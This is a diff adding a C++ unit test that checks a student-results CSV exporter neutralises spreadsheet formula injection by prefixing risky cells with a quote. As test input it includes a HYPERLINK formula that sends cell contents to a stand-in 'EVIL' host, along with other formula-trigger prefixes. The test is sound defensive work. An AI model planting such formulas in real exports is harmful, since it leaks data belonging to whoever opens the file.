@@ -40,6 +40,31 @@ TEST(ResultsCsv, FieldsAreQuotedOnlyWhenTheyMustBe) {
     }
 }
 
+// What a spreadsheet would run as a formula is kept as text, readable, with a quote in
+// front; a sign inside a name is no formula and stays as it is.
+TEST(ResultsCsv, ACellThatASpreadsheetWouldRunStaysText) {
+    const std::pair<const char*, const char*> cases[] = {
+        {"=HYPERLINK(\"HTTP://EVIL/\"&A1)", "\"'=HYPERLINK(\"\"HTTP://EVIL/\"\"&A1)\""},
+        {"+1+1", "\"'+1+1\""},
+        {"-2+3", "\"'-2+3\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\tX", "\"'\tX\""},
+        {"\rX", "\"'\rX\""},
+        {"=A1,B1", "\"'=A1,B1\""},
+        {"ANA-MARIA", "ANA-MARIA"},
+        {"JOSÉ =1", "JOSÉ =1"},
+    };
+    for (const auto& [text, field] : cases) {
+        EXPECT_EQ(csvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
+    }
+    // The whole row of such a student: only the name changes.
+    const QByteArray csv = resultsCsv({surveyResult("=HYPERLINK(\"HTTP://EVIL/\"&A1)", 3, 120,
+                                                    90.0f, 1, 0, "Aprovado", "1/2/24")});
+    EXPECT_TRUE(csv.endsWith("\r\n\"'=HYPERLINK(\"\"HTTP://EVIL/\"\"&A1)\",3,1/2/24,120,90.00,60,"
+                             "Aprovado\r\n"))
+        << csv.toStdString();
+}
+
 TEST(ResultsCsv, EveryResultInFileOrderAsUtf8Rows) {
     TempDataDir dir;
     writeRecords<TResultRec>(dir.path(), ResultsFileName, Fixture);
